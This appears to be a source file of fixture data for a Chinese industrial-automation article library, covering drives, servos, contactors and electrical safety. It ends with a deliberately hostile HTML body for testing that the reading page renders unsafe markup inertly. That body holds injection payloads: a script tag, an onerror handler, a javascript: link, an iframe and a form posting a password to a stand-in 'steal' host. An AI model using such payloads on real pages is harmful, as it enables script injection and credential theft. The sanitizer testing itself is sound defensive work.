    points: ['历史趋势需要先在变量定义中勾选记录。', '报表使用定时脚本在整点写入数据。', '报表模板保存后可以直接打印或导出Excel。'],
  },
  {
    vip: '0', picture: VFD, label: '变频器', figure: 'waveform',
    title: '变频器输出电抗器与滤波器的选用',
    blurb: '电机电缆较长时变频器输出端会出现电压尖峰，说明输出电抗器、dv/dt滤波器和正弦波滤波器的适用场合。',
    points: ['电机电缆超过约50米时建议加装输出电抗器。', 'dv/dt滤波器能降低电压上升率，保护电机绝缘。', '正弦波滤波器输出接近正弦波，但会带来一定压降。'],
  },
  {
    vip: '0', picture: VFD, label: '变频器', figure: 'trend',
    title: '西门子V20变频器快速调试与连接宏',
    blurb: '利用V20的连接宏和应用宏快速完成端子功能配置，缩短小功率变频器的调试时间。',
    points: ['快速调试中输入电机铭牌参数。', '连接宏Cn002为端子控制、模拟量给定，适合大多数简单应用。', '应用宏可直接配置水泵、风机等典型场合。'],
  },
  {
    vip: '1', picture: SERVO, label: '伺服', figure: 'ladder',
    title: '西门子V90伺服与S7-1200的TO轴控制',
    blurb: '通过PROFINET连接V90，使用工艺对象轴和MC指令实现定位，说明报文3与报文111的区别。',
    points: ['报文3由PLC计算位置环，适合工艺对象控制。', '报文111由驱动器执行基本定位，PLC只发送目标位置。', '使用V-ASSISTANT完成驱动器侧参数设置和优化。'],
  },
  {
    vip: '0', picture: SERVO, label: '伺服', figure: 'wiring',
    title: '伺服编码器线与动力线的布线要求',
    blurb: '编码器信号是伺服稳定运行的关键，说明编码器线缆的选择、屏蔽处理和与动力线的间距。',
    points: ['编码器线应使用双绞屏蔽电缆，屏蔽层两端可靠接地。', '编码器线与动力线分开走线，平行距离保持在30厘米以上。', '编码器线过长时需要核对驱动器允许的最大长度。'],
  },
  {
    vip: '0', picture: WIRING, label: '低压电器', figure: 'wiring',
    title: '接触器的选型与线圈电压',
    blurb: '按使用类别AC-3、AC-4选择接触器额定电流，说明线圈电压与控制电源的匹配。',
    points: ['电机负载按AC-3类别选择，频繁点动反接按AC-4类别降容。', '线圈电压应与控制变压器或开关电源输出一致。', '直流线圈接触器吸合更平稳，噪声小。'],
  },
  {
    vip: '1', picture: WIRING, label: '电气设计', figure: 'cabinet',
    title: '控制柜元件布局与线槽设计',
    blurb: '按强弱电分区布置元件，留出散热与维护空间，给出线槽利用率与标识的要求。',
    points: ['强电元件布置在柜体下部或一侧，弱电元件远离变频器。', '线槽填充率不宜超过70%，便于后期增加线缆。', '每根导线两端都应有与图纸一致的线号。'],
  },
  {
    vip: '0', picture: SAFETY, label: '安全电气', figure: 'cabinet',
    title: '电气设备停电检修的安全步骤',
    blurb: '停电、验电、装设接地线、悬挂标示牌和装设遮栏，一个步骤都不能少。',
    points: ['停电时必须断开各方面的电源，并有明显的断开点。', '验电前先在有电设备上确认验电器完好。', '检修结束后按相反顺序恢复送电，并确认人员撤离。'],
    caution: ['安全第一：', '任何情况下都不能凭经验判断设备无电，', '必须验电确认。'],
  },
  {
    vip: '0', picture: HMI, label: '触摸屏', figure: 'network',
    title: '西门子精智面板与PLC的变量连接及画面切换',
    blurb: '在TIA Portal中建立HMI连接，使用HMI变量和画面切换按钮组织多画面项目。',
    points: ['在网络视图中建立HMI与PLC的连接。', 'HMI变量直接关联PLC变量，数据类型自动匹配。', '用全局画面放置报警窗口，所有画面都可显示。'],
  },
  {
    type: '1', vip: '0', picture: PLC, label: '问答',
    title: '问答：S7-1200 PUT/GET通讯一直报错80C4怎么办？',
    blurb: '两台S7-1200之间用PUT指令发送数据，状态字一直是16#80C4，连接参数已经检查过。',
    points: [],
  },
  {
    type: '1', vip: '0', picture: VFD, label: '问答',
    title: '问答：变频器低频运行时电机抖动是什么原因？',
    blurb: '一台7.5kW电机在5Hz以下运行时明显抖动，高频正常，已经做过静态自学习。',
    points: [],
  },
  {
    type: '2', vip: '0', picture: HMI, label: '专题',
    title: '专题：工控工程师常用资料合集（整理中）',
    blurb: '专题内容正在整理中，敬请期待。',
    points: [],
  },
];

/** Kept for the journeys: a body as a careless copy from another site might hold it. */
export const HOSTILE_ARTICLE: LibraryArticle = {
  vip: '0', picture: PLC, label: '调试笔记',
  title: '调试笔记：转载的PLC程序备份教程（保留原网页格式）',
  blurb: '从论坛转载的备份与恢复步骤，原网页带有脚本、框架和内联样式，用来检验阅读页的安全显示。',
  points: [],
};

/** The hostile body, line by line; every unsafe part must come out inert. */
export const HOSTILE_BODY = [
  '<h3>备份前的准备</h3>',
  '<p>先用编程软件在线上传程序，保存为项目归档文件。</p>',
  '<script>alert("脚本被执行");</script>',
  '<img src="/uploads/wenku/ladder.png" alt="梯形图" onerror="alert(\'onerror被执行\')" style="width: 900px;">',
  '<p><a href="javascript:alert(\'链接被执行\')">点击下载备份工具</a></p>',
  '<iframe src="https://tracker.example.com/frame.html" width="300" height="200"></iframe>',
  '<p style="color: #c00;">第一段样式文字</p>两个样式元素之间的正文必须保留<p style="font-weight: bold;">第二段样式文字</p>',
  '<form action="https://tracker.example.com/steal" method="post"><input name="mm" value="密码"><button>提交</button></form>',
  '<style>body { display: none; }</style>',
  '<p><a href="https://support.industry.siemens.com/">原厂技术支持网站</a></p>',
  '<p>恢复时先清除存储卡中的旧程序，再下载归档的项目。</p>',
].join('\n');
